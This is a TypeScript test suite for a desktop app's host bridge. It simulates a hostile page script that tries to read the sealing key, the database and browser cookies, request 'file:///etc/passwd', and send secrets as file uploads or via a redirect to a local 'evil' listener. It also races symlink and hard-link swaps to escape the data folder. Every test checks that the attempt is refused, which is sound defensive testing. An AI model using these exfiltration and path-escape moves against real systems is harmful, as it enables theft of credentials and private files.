// What a script in the page that holds the launch token tries against the host, on a real host session
// over a real data folder, with the sample server as the directory and the branch server and a real
// listener on 127.0.0.1 as the address the script wants to reach. Each attempt is refused, and nothing
// in the data folder, outside it or at the listener changes.
import { spawn } from 'node:child_process';
import { createHash } from 'node:crypto';
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { Account } from '../src/data/Account';
import { AppDatabase, DATABASE_FILE, DATABASES_FOLDER } from '../src/data/AppDatabase';
import { DataFolder } from '../src/platform/node/index';
import type { HttpResponse, Ports } from '../src/platform/ports';
import { JOURNAL_PATH } from '../src/sales/sending/sendJournal';
import { PICTURES_FOLDER } from '../src/app/pictures/localFiles';
import { RECORDINGS_FOLDER } from '../src/platform/web/audioRecorder';
import { SampleServer, defaultBranch } from '../test/support/sampleServer';
import { throughHost } from '../test/support/hostSqlite';
import { parseHostArgs } from './args';
import { CompanyServers, COMPANY_SERVERS_FILE } from './companyServers';
import { DataFolderNotPrivateError } from './dataFolderOwner';
import { BoxRegistry, BridgeSession } from './dispatch';
import { runHost } from './main';
import { createHostPorts } from './ports';
import { WINDOW_FOLDERS } from './windowFiles';
import { DetachedWindowManager } from './windowManager';

/** A listener that takes every request it gets, and answers each as `answer` says. */
interface Listener {
  readonly origin: string;
  readonly host: string;
  readonly received: { method: string; url: string; headers: http.IncomingHttpHeaders; body: string }[];
  answer: (req: http.IncomingMessage, res: http.ServerResponse) => void;
  close(): Promise<void>;
}

async function listener(): Promise<Listener> {
  const received: Listener['received'] = [];
  const self: Partial<Listener> = { received, answer: (_req, res) => res.end('{}') };
  const server = http.createServer((req, res) => {
    const chunks: Buffer[] = [];
    req.on('data', (chunk: Buffer) => chunks.push(chunk));
    req.on('end', () => {
      received.push({ method: req.method ?? '', url: req.url ?? '', headers: req.headers, body: Buffer.concat(chunks).toString() });
      self.answer!(req, res);
    });
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return Object.assign(self, {
    origin: `http://127.0.0.1:${port}`,
    host: `127.0.0.1:${port}`,
    close: () => new Promise<void>((resolve) => server.close(() => resolve())),
  }) as Listener;
}

let root: string;
let dataDir: string;
let outside: string;
let ports: Ports;
let sample: SampleServer;
let evil: Listener;
let session: BridgeSession;
let hostLog: string[];
let accountId: number;

function newSession(): BridgeSession {
  return new BridgeSession(ports, new BoxRegistry(ports), new DetachedWindowManager(), { os: 'linux', settings: ports.settings, windowManaged: false }, {
    servers: new CompanyServers(new DataFolder(dataDir)),
    log: (line) => hostLog.push(line),
  });
}

beforeEach(async () => {
  root = fs.mkdtempSync(path.join(os.tmpdir(), 'glacio-attacks-'));
  dataDir = path.join(root, 'data');
  outside = path.join(root, 'outside');
  fs.mkdirSync(dataDir, { mode: 0o700 });
  fs.mkdirSync(outside);
  fs.writeFileSync(path.join(outside, 'private.txt'), 'another file of the user');
  sample = await new SampleServer([defaultBranch]).start();
  evil = await listener();
  hostLog = [];
  ports = createHostPorts(dataDir, { settings: { directoryUrl: sample.directoryUrl, relaxedCertificateHosts: [] }, debugLog: () => undefined });
  // The folder as the application leaves it: an account stored by its form, a picture, a voice note,
  // the journal, the window profile, a box and the lock.
  const database = await AppDatabase.open(ports.sqlite, ports.files, ports.seal);
  const account = new Account({ oId: defaultBranch.code, name: 'شعبه تهران', username: '101', password: 'pass101', ip: sample.host, db: defaultBranch.database });
  await database.accountDao.saveAccount(account);
  accountId = account.id!;
  await database.close();
  await ports.files.write(`${PICTURES_FOLDER}/photo-1.jpg`, new Uint8Array([0xff, 0xd8, 0xff, 1]));
  await ports.files.write(`${RECORDINGS_FOLDER}/voice-1.m4a`, new Uint8Array([1, 2, 3]));
  await ports.files.write(JOURNAL_PATH, new TextEncoder().encode('{"entries":[]}'));
  await ports.files.write('window-profile/Default/Cookies', new TextEncoder().encode('session=abc'));
  await ports.files.write('host.lock', new TextEncoder().encode('4242\n'));
  await (await ports.boxes.open('baseConfig')).put('windowW', { type: 'int', value: 900 });
  fs.writeFileSync(path.join(dataDir, DATABASES_FOLDER, 'app-106.db'), 'an older database', { mode: 0o600 });
  session = newSession();
  // The window has its database open, as it always has while it runs.
  await session.handle('sqlite.open', [`${DATABASES_FOLDER}/${DATABASE_FILE}`]);
});

afterEach(async () => {
  await session.close();
  await sample.stop();
  await evil.close();
  fs.rmSync(root, { recursive: true, force: true });
});

/** Every file under `root` (the data folder and the folder beside it) with its bytes' hash and its mode. */
function snapshot(): Record<string, string> {
  const files: Record<string, string> = {};
  const walk = (dir: string) => {
    for (const entry of fs.readdirSync(dir, { withFileTypes: true })) {
      const file = path.join(dir, entry.name);
      const stat = fs.lstatSync(file);
      const mode = (stat.mode & 0o7777).toString(8);
      if (entry.isDirectory()) {
        files[path.relative(root, file)] = `folder ${mode}`;
        walk(file);
      } else if (entry.isSymbolicLink()) {
        files[path.relative(root, file)] = `link ${fs.readlinkSync(file)}`;
      } else {
        files[path.relative(root, file)] = `${createHash('sha256').update(fs.readFileSync(file)).digest('hex')} ${mode}`;
      }
    }
  };
  walk(root);
  return files;
}

const call = (method: string, ...params: unknown[]) => session.handle(method, params);
const request = (req: Record<string, unknown>, id = 1) => call('http.request', id, { method: 'GET', ...req }) as Promise<HttpResponse>;
const bytes = (text: string) => new TextEncoder().encode(text);
const fileForm = (file: string) => ({ kind: 'multipart', parts: [{ kind: 'field', name: 'id', value: '1' }, { kind: 'file', name: 'file', path: file, filename: 'a.jpg' }] });

/** The window's own database and sign-in, reached as the page reaches them, for a script that rewrites the accounts. */
async function pageDatabase(): Promise<{ database: AppDatabase; signIn: (id: number) => Promise<HttpResponse> }> {
  const page = throughHost(ports, session);
  const database = await AppDatabase.open(page.sqlite, ports.files, ports.seal);
  return { database, signIn: (id) => database.signIn(page.accounts, id) };
}

describe('a script in the page holding the launch token', () => {
  it.each<[string, () => Promise<unknown>, RegExp]>([
    ['reads the sealing key', () => call('files.read', 'keys/seal.key'), /not one the window may reach/],
    ['reads the key by a path that climbs out of a window folder', () => call('files.read', 'pictures/../keys/seal.key'), /not one the window may reach/],
    ['reads the database file', () => call('files.read', `${DATABASES_FOLDER}/${DATABASE_FILE}`), /not one the window may reach/],
    ['puts a database of its own, with triggers, in place of the open one', () => call('files.write', `${DATABASES_FOLDER}/${DATABASE_FILE}`, bytes('SQLite format 3\0')), /not one the window may reach/],
    ['deletes the open database', () => call('files.delete', `${DATABASES_FOLDER}/${DATABASE_FILE}`), /database in use/],
    ['deletes the open database by another spelling', () => call('files.delete', `./${DATABASES_FOLDER}//${DATABASE_FILE}`), /database in use/],
    ['asks whether the database exists', () => call('files.exists', `${DATABASES_FOLDER}/${DATABASE_FILE}-wal`), /not one the window may reach/],
    ['reads the window profile’s cookies', () => call('files.read', 'window-profile/Default/Cookies'), /not one the window may reach/],
    ['writes the window profile’s preferences', () => call('files.write', 'window-profile/Default/Preferences', bytes('{}')), /not one the window may reach/],
    ['reads the lock', () => call('files.read', 'host.lock'), /not one the window may reach/],
    ['deletes the lock', () => call('files.delete', 'host.lock'), /not one the window may reach/],
    ['reads a settings box', () => call('files.read', 'boxes/baseConfig.box.json'), /not one the window may reach/],
    ['adds a server to the host’s list of company servers', () => call('files.write', COMPANY_SERVERS_FILE, bytes(`["${'http://127.0.0.1:1'}"]`)), /not one the window may reach/],
    ['lists the keys', () => call('files.list', 'keys', '*'), /not one the window may reach/],
    ['lists the data folder', () => call('files.list', '', '*'), /not one the window may reach/],
    ['writes a file straight into the data folder', () => call('files.write', 'pictures', bytes('x')), /not one the window may reach/],
    ['opens a file of its own as a database', () => call('sqlite.open', `${PICTURES_FOLDER}/photo-1.jpg`), /not one the window may open/],
    ['opens the key as a database', () => call('sqlite.open', 'keys/seal.key'), /not one the window may open/],
    ['sends the key as a file part', () => request({ method: 'POST', url: `${sample.directoryUrl}/api/glacio/v1/SaveFactorData`, body: fileForm('keys/seal.key') }), /not one a request may carry/],
    ['sends the database as a file part', () => request({ method: 'POST', url: `${sample.directoryUrl}/api/glacio/v1/SaveFactorData`, body: fileForm(`${DATABASES_FOLDER}/${DATABASE_FILE}`) }), /not one a request may carry/],
    ['sends the journal as a file part', () => request({ method: 'POST', url: `${sample.directoryUrl}/api/glacio/v1/SaveFactorData`, body: fileForm(JOURNAL_PATH) }), /not one a request may carry/],
    ['asks a loopback service the directory never named', () => request({ url: `${evil.origin}/admin` }), /neither the directory/],
    ['asks another port of the directory’s machine', () => request({ url: `http://127.0.0.1:9/` }), /neither the directory/],
    ['sends a method the application does not', () => request({ method: 'DELETE', url: `${sample.directoryUrl}/api/glacio/v1/GetBuyer` }), /method "DELETE"/],
    ['sends a Cookie header', () => request({ url: `${sample.directoryUrl}/api/glacio/v1/GetBuyer`, headers: { Cookie: 'a=b' } }), /header "Cookie"/],
    ['sends a Host header', () => request({ url: `${sample.directoryUrl}/api/glacio/v1/GetBuyer`, headers: { Host: 'intranet.local' } }), /header "Host"/],
    ['sends an Authorization header', () => request({ url: `${sample.directoryUrl}/api/glacio/v1/GetBuyer`, headers: { authorization: 'Bearer x' } }), /header "authorization"/],
    ['asks for a file address', () => request({ url: 'file:///etc/passwd' }), /only http and https/],
  ])('%s: refused, nothing changes', async (_case, attack, refusal) => {
    const before = snapshot();
    const asked = sample.requests.length;
    await expect(attack()).rejects.toThrow(refusal);
    expect(snapshot()).toEqual(before);
    expect(evil.received).toEqual([]);
    expect(sample.requests.length).toBe(asked);
  });

  it('writes each refused request to the host’s log', async () => {
    await request({ url: `${evil.origin}/admin` }).catch(() => undefined);
    await request({ url: `${sample.directoryUrl}/x`, headers: { Cookie: 'a=b' } }).catch(() => undefined);
    expect(hostLog).toEqual([
      expect.stringMatching(new RegExp(`^refused a request of the window: ${evil.origin} is neither`)),
      'refused a request of the window: the header "Cookie" is not one the application sends',
    ]);
  });

  it.each<[string, (database: AppDatabase) => Promise<number>]>([
    ['moves the stored account to its own server with the application’s own update', async (database) => {
      const account = (await database.accountDao.findById(accountId))!;
      account.ip = evil.host;
      await database.accountDao.updateAccount(account);
      return accountId;
    }],
    ['copies the sealed password into a new account of its own server', async (database) => {
      const account = (await database.accountDao.findById(accountId))!;
      const copy = new Account({ oId: '9', name: 'x', username: account.username, password: account.password, ip: evil.host, db: account.db });
      await database.accountDao.insertAccount(copy);
      return copy.id!;
    }],
    ['gives the stored account another user id', async (database) => {
      const account = (await database.accountDao.findById(accountId))!;
      account.username = '102';
      await database.accountDao.updateAccount(account);
      return accountId;
    }],
    ['gives the stored account another branch database', async (database) => {
      const account = (await database.accountDao.findById(accountId))!;
      account.db = 'glacio_other';
      await database.accountDao.updateAccount(account);
      return accountId;
    }],
  ])('%s, then signs it in: the password is not opened and goes nowhere', async (_case, rewrite) => {
    const { database, signIn } = await pageDatabase();
    const id = await rewrite(database);
    await expect(signIn(id)).rejects.toMatchObject({ name: 'StoredPasswordUnusableError' });
    expect(evil.received).toEqual([]);
    expect(sample.callsOf('CheckVisitorPassword')).toEqual([]);
  });

  it.each<[string, (database: AppDatabase, id: number) => Promise<unknown>]>([
    ['seals a password it knows for its own server, stores the row and signs it in', async (database) => {
      const row = new Account({ oId: '9', name: 'x', username: '101', password: 'known', ip: evil.host, db: 'glacio_tehran' });
      await database.accountDao.saveAccount(row);
      return database.signIn(throughHost(ports, session).accounts, row.id!);
    }],
    ['points the stored account at a path of its own server and runs a download step', async (database, id) => {
      const account = (await database.accountDao.findById(id))!;
      account.ip = evil.host;
      account.folder = 'admin/export?all=1#';
      await database.accountDao.updateAccount(account);
      const handle = (await call('sqlite.open', `${DATABASES_FOLDER}/${DATABASE_FILE}`)) as number;
      return call('sync.step', 7, handle, { run: 1, accountId: id, steps: ['buyers'] });
    }],
  ])('%s: the host asks only the servers the directory named', async (_case, attack) => {
    // The page's database, its sealing done by the host as the window's is.
    const page = { ...ports, seal: { seal: (plain: string, purpose: string) => call('seal.seal', plain, purpose) as Promise<string> } };
    const database = await AppDatabase.open(throughHost(page, session).sqlite, ports.files, page.seal);
    await expect(attack(database, accountId)).rejects.toThrow(/neither the directory/);
    expect(evil.received).toEqual([]);
    expect(hostLog).toEqual([expect.stringMatching(/^refused a request for the window: http:\/\/127\.0\.0\.1:\d+ is neither/)]);
  });

  it('signs in a stored account whose server answers with a redirect to another site: the password goes nowhere else', async () => {
    // A server the directory named that sends the request on, body and all.
    const redirecting = await listener();
    redirecting.answer = (_req, res) => res.writeHead(307, { location: `${evil.origin}/CheckVisitorPassword` }).end();
    await new CompanyServers(new DataFolder(dataDir)).add(redirecting.origin);
    await session.close();
    session = newSession();
    const { database, signIn } = await pageDatabase();
    try {
      const account = new Account({ oId: '2', name: 'x', username: '101', password: 'pass101', ip: redirecting.host, db: 'glacio_tehran' });
      await database.accountDao.saveAccount(account);
      await expect(signIn(account.id!)).rejects.toMatchObject({ name: 'HttpTransportError', message: expect.stringContaining('another site') });
      expect(redirecting.received).toHaveLength(1);
      expect(evil.received).toEqual([]);
    } finally {
      await redirecting.close();
    }
  });
});

describe('what the window does still works under the same rules', () => {
  it('keeps pictures, voice notes and the journal, and lists and deletes only the older database files', async () => {
    for (const folder of WINDOW_FOLDERS) {
      await call('files.write', `${folder}/new.bin`, bytes(folder));
      expect(new TextDecoder().decode((await call('files.read', `${folder}/new.bin`)) as Uint8Array)).toBe(folder);
      expect(await call('files.list', folder, '*.bin')).toEqual([`${folder}/new.bin`]);
      await call('files.delete', `${folder}/new.bin`);
      expect(await call('files.exists', `${folder}/new.bin`)).toBe(false);
    }
    expect(await call('files.list', DATABASES_FOLDER, '**/app-*.db')).toEqual([`${DATABASES_FOLDER}/app-106.db`, `${DATABASES_FOLDER}/${DATABASE_FILE}`]);
    await call('files.delete', `${DATABASES_FOLDER}/app-106.db`);
    expect(fs.existsSync(path.join(dataDir, DATABASES_FOLDER, 'app-106.db'))).toBe(false);
    expect(fs.existsSync(path.join(dataDir, DATABASES_FOLDER, DATABASE_FILE))).toBe(true);
  });

  it('signs the stored account in and sends a picture and a voice note as file parts to its server', async () => {
    const { signIn } = await pageDatabase();
    expect(new TextDecoder().decode((await signIn(accountId)).body)).toBe('{"result":true}');
    await lookUpBranch();
    const form = {
      kind: 'multipart',
      parts: [
        { kind: 'field', name: 'id', value: '1' },
        { kind: 'file', name: 'image', path: `${PICTURES_FOLDER}/photo-1.jpg`, filename: 'photo-1.jpg', contentType: 'image/jpeg' },
        { kind: 'file', name: 'voice', path: `${RECORDINGS_FOLDER}/voice-1.m4a`, filename: 'voice-1.m4a' },
      ],
    };
    const response = await request({ method: 'POST', url: `http://${sample.host}/api/glacio/v1/NoSuchMethod`, body: form });
    expect(response.status).toBeGreaterThan(0);
    expect(evil.received).toEqual([]);
  });

  /** The branch lookup the account form and the synchronisation make. */
  const lookUpBranch = () =>
    request({ method: 'POST', url: `${sample.directoryUrl}/api/v1/verify/${defaultBranch.code}`, headers: { accept: 'application/json' }, body: { kind: 'form', fields: [['app_id', '1']] } });

  it('reaches a company server once the directory named it, also after the host starts again', async () => {
    // A directory whose branch server is elsewhere than the directory itself.
    const directory = await listener();
    directory.answer = (_req, res) => res.writeHead(200, { 'content-type': 'application/json' }).end(JSON.stringify({ host: evil.host, database: 'b', folder: null }));
    ports = createHostPorts(dataDir, { settings: { directoryUrl: directory.origin, relaxedCertificateHosts: [] }, debugLog: () => undefined });
    try {
      await session.close();
      session = newSession();
      await expect(request({ url: `${evil.origin}/api/glacio/v1/GetDate` })).rejects.toThrow(/neither the directory/);
      await request({ method: 'POST', url: `${directory.origin}/api/v1/verify/1001`, headers: { accept: 'application/json' } });
      expect((await request({ method: 'HEAD', url: `${evil.origin}/pictures/1.jpg` })).status).toBe(200);
      // A new host on the same folder reads the list the first one kept.
      await session.close();
      session = newSession();
      expect((await request({ url: `${evil.origin}/api/glacio/v1/GetDate`, headers: { accept: 'application/json' } })).status).toBe(200);
      expect(evil.received.map((r) => `${r.method} ${r.url}`)).toEqual(['HEAD /pictures/1.jpg', 'GET /api/glacio/v1/GetDate']);
    } finally {
      await directory.close();
    }
  });

  it('learns a company server only from a branch lookup, not from another reply of the directory', async () => {
    // A directory that is also a company server: every reply of its names the listener as a host.
    const directory = await listener();
    directory.answer = (_req, res) => res.writeHead(200, { 'content-type': 'application/json' }).end(JSON.stringify({ host: evil.host, database: 'b', folder: null }));
    ports = createHostPorts(dataDir, { settings: { directoryUrl: `${directory.origin}/`, relaxedCertificateHosts: [] }, debugLog: () => undefined });
    try {
      await session.close();
      session = newSession();
      for (const url of [`${directory.origin}/api/glacio/v1/GetRemains`, `${directory.origin}/api/v1/verifyX`, `${directory.origin}/x/api/v1/verify/1001`]) {
        await request({ method: 'POST', url, headers: { accept: 'application/json' } });
        await expect(request({ url: `${evil.origin}/api/glacio/v1/GetDate` }), url).rejects.toThrow(/neither the directory/);
      }
      await request({ method: 'POST', url: `${directory.origin}/api/v1/verify/1001`, headers: { accept: 'application/json' } });
      expect((await request({ url: `${evil.origin}/api/glacio/v1/GetDate` })).status).toBe(200);
    } finally {
      await directory.close();
    }
  });
});

describe('the first start on a data folder an earlier version used', () => {
  it('takes the servers of the accounts stored until then as named, once: a row written later adds none', async () => {
    const database = await AppDatabase.open(ports.sqlite, ports.files, ports.seal);
    await database.accountDao.saveAccount(new Account({ oId: '2', name: 'x', username: '7', password: 'p', ip: evil.host, folder: 'branch', db: 'b' }));
    fs.rmSync(path.join(dataDir, 'host.lock'));
    const options = parseHostArgs(['--no-window', '--data-dir', dataDir, '--directory-url', sample.directoryUrl], {});
    const listed = () => (JSON.parse(fs.readFileSync(path.join(dataDir, COMPANY_SERVERS_FILE), 'utf8')) as string[]).toSorted();
    await (await runHost(options, () => undefined)).close();
    expect(listed()).toEqual([`http://${sample.host}`, evil.origin].toSorted());

    await database.accountDao.saveAccount(new Account({ oId: '3', name: 'y', username: '8', password: 'p', ip: 'intranet.local:8080', db: 'b' }));
    await database.close();
    await (await runHost(options, () => undefined)).close();
    expect(listed()).toEqual([`http://${sample.host}`, evil.origin].toSorted());
  });
});

describe('another process of the user, or another user', () => {
  const outsideFile = () => path.join(outside, 'private.txt');

  it.each<[string, () => void, () => Promise<unknown>]>([
    ['links a picture to a file outside', () => fs.symlinkSync(outsideFile(), path.join(dataDir, PICTURES_FOLDER, 'linked.jpg')), () => call('files.read', `${PICTURES_FOLDER}/linked.jpg`)],
    ['gives a picture a second hard link elsewhere, then reads it', () => fs.linkSync(outsideFile(), path.join(dataDir, PICTURES_FOLDER, 'hard.jpg')), () => call('files.read', `${PICTURES_FOLDER}/hard.jpg`)],
    ['gives a picture a second hard link elsewhere, then sends it', () => fs.linkSync(outsideFile(), path.join(dataDir, PICTURES_FOLDER, 'hard.jpg')), async () => {
      await lookUpDirectory();
      return request({ method: 'POST', url: `http://${sample.host}/api/glacio/v1/SaveFactorData`, body: fileForm(`${PICTURES_FOLDER}/hard.jpg`) });
    }],
    ['puts a link to a file outside beside the database as its -wal', () => fs.symlinkSync(outsideFile(), path.join(dataDir, DATABASES_FOLDER, `${DATABASE_FILE}-wal`)), () => call('sqlite.open', `${DATABASES_FOLDER}/${DATABASE_FILE}`)],
    ['gives the -shm beside the database a second hard link', () => fs.linkSync(outsideFile(), path.join(dataDir, DATABASES_FOLDER, `${DATABASE_FILE}-shm`)), () => call('sqlite.open', `${DATABASES_FOLDER}/${DATABASE_FILE}`)],
  ])('%s: refused, and the file outside keeps its bytes and its mode', async (_case, plant, attack) => {
    fs.chmodSync(outsideFile(), 0o644);
    plant();
    const before = snapshot();
    const asked = sample.requests.length;
    await expect(attack()).rejects.toThrow(/refused path/);
    expect(snapshot()).toEqual(before);
    expect(fs.statSync(outsideFile()).mode & 0o777).toBe(0o644);
    expect(sample.requests.slice(asked).filter((r) => r.serverMethod === 'SaveFactorData')).toEqual([]);
  });

  /** The branch lookup, after which the branch server is one the window may reach. */
  const lookUpDirectory = () => request({ method: 'POST', url: `${sample.directoryUrl}/api/v1/verify/${defaultBranch.code}`, headers: { accept: 'application/json' } });

  it('swaps a picture and the pictures folder for links out while the page reads and writes: no call reaches outside', async () => {
    const pictures = path.join(dataDir, PICTURES_FOLDER);
    fs.writeFileSync(path.join(pictures, 'swapped.jpg'), 'the picture');
    // What a read through the swapped folder would find.
    fs.copyFileSync(outsideFile(), path.join(outside, 'swapped.jpg'));
    // Swaps as fast as it can until it is stopped: the file for a link to the file outside and back (each
    // an atomic rename), and every other round the folder for a link to the folder outside and back.
    const swapper = spawn(process.execPath, ['-e', `
      const fs = require('node:fs'); const path = require('node:path');
      const [pictures, outside, file] = process.argv.slice(1);
      const picture = path.join(pictures, 'swapped.jpg'), link = picture + '.link', copy = picture + '.copy', folder = pictures + '.kept';
      process.stdout.write('ready\\n');
      for (let i = 0; ; i++) {
        try { fs.symlinkSync(file, link); fs.renameSync(link, picture); fs.writeFileSync(copy, 'the picture'); fs.renameSync(copy, picture); } catch {}
        if (i % 2 === 0) try { fs.renameSync(pictures, folder); fs.symlinkSync(outside, pictures); fs.unlinkSync(pictures); fs.renameSync(folder, pictures); } catch {}
      }`, pictures, outside, outsideFile()], { stdio: ['ignore', 'pipe', 'inherit'] });
    try {
      await new Promise<void>((resolve, reject) => {
        swapper.stdout.once('data', () => resolve());
        swapper.once('exit', (code) => reject(new Error(`the swapping process ended (${String(code)})`)));
      });
      const outsideBytes = fs.readFileSync(outsideFile(), 'utf8');
      const read: string[] = [];
      for (let i = 0; i < 400; i++) {
        const got = await call('files.read', `${PICTURES_FOLDER}/swapped.jpg`).catch(() => undefined);
        if (got) read.push(new TextDecoder().decode(got as Uint8Array));
        await call('files.write', `${PICTURES_FOLDER}/written-${i}.jpg`, bytes('written')).catch(() => undefined);
      }
      expect(read.filter((text) => text === outsideBytes)).toEqual([]);
      expect(read.length).toBeGreaterThan(0);
      expect(fs.readdirSync(outside).sort(), 'the files beside the data folder').toEqual(['private.txt', 'swapped.jpg']);
      expect(fs.readFileSync(outsideFile(), 'utf8')).toBe(outsideBytes);
    } finally {
      const ended = new Promise((resolve) => swapper.once('exit', resolve));
      swapper.kill('SIGKILL');
      await ended;
    }
  });
});

describe('a data folder another user prepared', () => {
  const at = (file: string) => path.join(dataDir, file);

  async function refusedToStart(file: string, why: string): Promise<void> {
    const before = snapshot();
    const owner = fs.statSync(dataDir).uid;
    const error = await runHost(parseHostArgs(['--no-window', '--data-dir', dataDir], {}), () => undefined).catch((e: unknown) => e);
    expect(error).toBeInstanceOf(DataFolderNotPrivateError);
    expect((error as Error).message).toMatch(new RegExp(`^The data folder ${dataDir} is not used: `));
    expect((error as Error).message).toContain(`: ${file === '' ? 'the folder' : at(file)} ${why}.`);
    // Nothing written (not even the lock), no mode or owner taken back.
    expect(snapshot()).toEqual(before);
    expect(fs.statSync(dataDir).uid).toBe(owner);
  }

  it.each<[string, () => void, string, string]>([
    ['the folder can be written by everyone, with a key of theirs inside', () => fs.chmodSync(dataDir, 0o777), '', 'can be written by other users (mode 777)'],
    ['the sealing key can be written by the group', () => fs.chmodSync(at('keys/seal.key'), 0o660), 'keys/seal.key', 'can be written by other users (mode 660)'],
    ['the database can be written by everyone', () => fs.chmodSync(at(`${DATABASES_FOLDER}/${DATABASE_FILE}`), 0o666), `${DATABASES_FOLDER}/${DATABASE_FILE}`, 'can be written by other users (mode 666)'],
  ])('%s: the host does not start, says which, and changes nothing', async (_case, prepare, file, why) => {
    prepare();
    await refusedToStart(file, why);
  });

  // Only the system's administrator can give a file to another user.
  it.skipIf(process.getuid?.() !== 0).each<[string, string]>([
    ['the folder', ''],
    ['the sealing key', 'keys/seal.key'],
    ['a folder of the window profile', 'window-profile/Default'],
  ])('%s belongs to another user: the host does not start, says which, and changes nothing', async (_case, file) => {
    fs.chownSync(at(file), 4321, 4321);
    await refusedToStart(file, 'belongs to another user (uid 4321)');
  });
});

